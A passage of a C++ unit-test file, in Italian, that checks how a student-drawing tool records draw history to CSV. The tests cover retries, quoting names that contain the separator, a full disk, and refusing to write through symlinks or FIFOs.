    const Apertura dopo = apri(uccisa, FILE_3B, {L"", L""}, {}, {}, FINITO);
    EXPECT_EQ(uccisa.scritto(STORICO_3B), INIZIO_DELLO_STORICO + riga);
    EXPECT_EQ(dopo.giro, giroCon("uscito\t3\tVerdi\n"));
}

// A row the record refused, where the round cannot keep it either, waits
// in the window and is written with the next draw's.
TEST(StoricoDelleEstrazioni, RiprovataAllaProssima) {
    const Apertura aperta =
        apri3B(std::nullopt, {L""}, {{1, 2}, {3, 3}}, {carattere(L'n'), ESC}, [](Finta& f) {
            f.nonScrivibile(STORICO_3B, {Guasto::Tipo::inUso, {}, 0}, 1);
            f.nonScrivibile(giroDi3B(), {Guasto::Tipo::inUso, {}, 0});
        });
    EXPECT_EQ(aperta.storico, INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;3B.txt\r\n"
                                                     "23/12/2026;04:26;3;Verdi;3;Verdi;3B.txt\r\n");
}

// A list's name that holds the separator is written in quotes, the columns
// where they were.
TEST(StoricoDelleEstrazioni, IlSeparatoreTraVirgolette) {
    Finta finta(Sistema::windows, QUI_WINDOWS);
    const std::wstring file = L"C:\\Classi\\3B;mattina.txt";
    finta.aggiungiFile(file, elenco({"Rossi", "Bianchi", "Verdi"}));
    apri(finta, file, {L""}, {{1, 2}}, {ESC});
    const std::optional<std::string> storico =
        finta.scritto(L"C:\\Classi\\Estrazioni\\3B;mattina.csv");
    ASSERT_TRUE(storico);
    EXPECT_EQ(senzaEstrazioni(storico),
              INIZIO_DELLO_STORICO + "23/12/2026;04:26;1;Rossi;2;Bianchi;\"3B;mattina.txt\"\r\n");
}

// A full disk, where neither the record nor the round can be written: the
// draws are said before the window closes, to be noted.
TEST(StoricoDelleEstrazioni, DiscoPieno) {
    const Guasto pieno{Guasto::Tipo::altro, L"Spazio su disco insufficiente.", 112};
    const Apertura aperta =
        apri3B(std::nullopt, {L""}, {{1, 2}, {3, 3}}, {carattere(L'n'), ESC}, [&](Finta& f) {
            f.nonScrivibile(STORICO_3B, pieno);
            f.nonScrivibile(giroDi3B(), pieno);
        });
    confrontaLoSchermo(aperta.schermo, "StoricoDelleEstrazioni/disco_pieno");
    EXPECT_FALSE(aperta.storico);
}

// A link or a FIFO in the record's place is no record: what the link leads
// to is never written, and nothing waits on the FIFO.
TEST(StoricoDelleEstrazioni, NessunCollegamentoNeFifo) {
    const std::wstring bersaglio = L"C:\\Users\\Maria\\importante.txt";
    const Apertura collegato = apri3B(std::nullopt, {L""}, {{1, 2}}, {ESC}, [&](Finta& f) {
        f.aggiungiFile(bersaglio, "da tenere\n");
        f.collegamento(STORICO_3B, bersaglio);
    });
    EXPECT_TRUE(contiene(collegato.schermo,
                         L"Non riesco a scrivere le estrazioni in C:\\Classi\\Estrazioni\\3B.csv: "
                         L"è un collegamento a un altro file, che qui non si\nsegue."))
        << collegato.schermo;
    const Apertura fifo =
        apri3B(std::nullopt, {L""}, {{1, 2}}, {ESC}, [&](Finta& f) { f.dispositivo(STORICO_3B); });
    EXPECT_TRUE(contiene(fifo.schermo, L"non è un file, ma un dispositivo")) << fifo.schermo;
}

} // namespace
